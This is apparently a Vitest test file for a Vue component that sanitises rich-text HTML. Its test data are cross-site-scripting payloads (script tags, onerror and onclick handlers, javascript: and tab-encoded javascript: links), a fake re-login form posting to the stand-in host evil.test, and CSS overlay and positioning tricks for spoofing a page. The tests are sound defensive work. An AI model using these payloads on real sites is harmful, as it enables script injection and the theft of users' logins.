import { describe, expect, it } from 'vitest'
import { mount } from '@vue/test-utils'
import RichText from './RichText.vue'

describe('RichText', () => {
  // A row holds the case name, the HTML and the forbidden pattern. In the encoded address the
  // entity is a tab inside the scheme, which URL parsing drops, so the pattern looks for the tail
  // `ascript:` that stands after the tab.
  it.each([
    ['script element', '<p>a</p><script>window.__ran = 1</script>', /<script/i],
    ['event-handler attribute', '<img src="x.png" onerror="window.__ran = 1">', /onerror/i],
    ['inline handler on a link', '<a href="#" onclick="window.__ran = 1">x</a>', /onclick/i],
    ['javascript: address', '<a href="javascript:window.__ran = 1">x</a>', /javascript:/i],
    ['encoded javascript: address', '<a href="jav&#x09;ascript:alert(1)">x</a>', /ascript:/i],
    ['svg with script', '<svg><script>window.__ran = 1</script></svg>', /<script/i],
  ])('strips a %s', (_, html, forbidden) => {
    const w = mount(RichText, { props: { html } })
    expect(w.html()).not.toMatch(forbidden)
    // The snippets that set `__ran` would leave it on the window if they ran. The window is shared
    // by the rows, so a value set in one row would still show in later ones.
    expect(Reflect.get(window, '__ran')).toBeUndefined()
  })

  it.each([
    ['style element', '<p>a</p><style>body { display: none }</style>', /<style|display/i],
    ['style element inside svg', '<svg><style>* { color: red }</style></svg>', /<style|color/i],
    ['form posting elsewhere', '<form action="https://evil.test/steal" method="post"><p>请重新登录</p></form>', /<form|evil\.test/i],
    ['password input', '<p>密码</p><input type="password" name="pw">', /<input/i],
    ['text input', '<p>手机号</p><input value="13800000000">', /<input/i],
    ['submit button', '<p>x</p><button type="submit">登录</button>', /<button/i],
    ['select with its options', '<select name="s"><option>选项一</option></select>', /<select|<option|选项一/i],
    ['text area with its text', '<textarea name="t">默认文字</textarea>', /<textarea|默认文字/i],
    ['fixed overlay', '<div style="position: fixed; inset: 0; z-index: 9999">遮罩</div>', /fixed/i],
    ['absolute overlay', '<div style="position:absolute;top:0;left:0;width:100%">遮罩</div>', /absolute/i],
    ['positioning in capitals, marked important', '<div style="POSITION : FIXED !important">遮罩</div>', /fixed/i],
    ['positioning after a harmless one', '<div style="position: relative; position: fixed">遮罩</div>', /fixed/i],
    ['positioning through a variable', '<div style="--p: fixed; position: var(--p)">遮罩</div>', /position/i],
    ['fixed svg', '<svg style="position:fixed;top:0" width="10" height="10"></svg>', /fixed/i],
    ['relative block moved over the page', '<div style="position:relative;top:-600px;z-index:2147483647">遮罩</div>', /relative|z-index/i],
    ['sticky block', '<div style="position: sticky; top: 0">遮罩</div>', /sticky/i],
    ['stacking order alone', '<div style="display:flex"><a style="z-index: 9" href="#">x</a></div>', /z-index/i],
    ['transform', '<a href="#" style="transform: translateY(-600px) scale(9)">x</a>', /transform/i],
    ['individual transform', '<a href="#" style="translate: 0 -600px">x</a>', /translate/i],
    ['negative margin', '<div style="margin-top: -600px">x</div>', /margin/i],
    ['negative margin in a shorthand', '<div style="margin: 0 0 -300vh">x</div>', /-300vh/i],
    ['computed margin', '<div style="margin-top: calc(0px - 600px)">x</div>', /calc/i],
    ['margin through a variable', '<div style="--m: -600px; margin: var(--m)">x</div>', /margin/i],
    ['open dialog', '<dialog open><a href="#">登录已失效，点此重新登录</a></dialog>', /<dialog/i],
    ['popover', '<div popover="manual">x</div>', /popover/i],
  ])('drops a %s', (_, html, forbidden) => {
    const w = mount(RichText, { props: { html } })
    expect(w.html()).not.toMatch(forbidden)
  })

  // One thing dropped per case: happy-dom's node iterator skips the node after a removed one,
  // which a browser does not.
  it('keeps the text of a dropped form and the rest of a style it trims', () => {
    const w = mount(RichText, {
      props: { html: '<div style="position: fixed; color: red; font-weight: bold">遮罩</div><form><p>说明</p></form>' },
    })
    const div = w.find('div.rich-text > div')
    expect(div.text()).toBe('遮罩')
    expect(div.attributes('style')).toMatch(/color: red/)
    expect(div.attributes('style')).toMatch(/font-weight: bold/)
    expect(w.find('p').text()).toBe('说明')
    // a dialog's text stays in the flow
    expect(mount(RichText, { props: { html: '<dialog open><b>通知</b></dialog>' } }).find('b').text()).toBe('通知')
    // a style left empty goes altogether
    const bare = mount(RichText, { props: { html: '<p style="position:absolute">x</p>' } })
    expect(bare.find('p').attributes('style')).toBeUndefined()
  })

  it('keeps ordinary markup, inline styles and links', () => {
    const html = '<p style="color: red; position: static; margin: 8px auto">正文<strong>加粗</strong><b>粗</b><span style="background-color:#ff0">底色</span></p>'
      + '<a href="https://example.com/a">链接</a><img src="/upload/1.png"><label>标签</label>'
    const w = mount(RichText, { props: { html } })
    expect(w.find('p').attributes('style')).toContain('color')
    expect(w.find('p').attributes('style')).toContain('static')
    expect(w.find('p').attributes('style')).toMatch(/margin: 8px auto/)
    expect(w.find('b').text()).toBe('粗')
    expect(w.find('span').attributes('style')).toMatch(/background-color/)
    expect(w.find('label').text()).toBe('标签')
    expect(w.find('strong').text()).toBe('加粗')
    expect(w.find('a').attributes('href')).toBe('https://example.com/a')
    expect(w.find('img').attributes('src')).toBe('/upload/1.png')
  })

  it('follows a new html text', async () => {
    const w = mount(RichText, { props: { html: '<p>一</p>' } })
    await w.setProps({ html: '<p>二</p>' })
    expect(w.text()).toBe('二')
  })
})
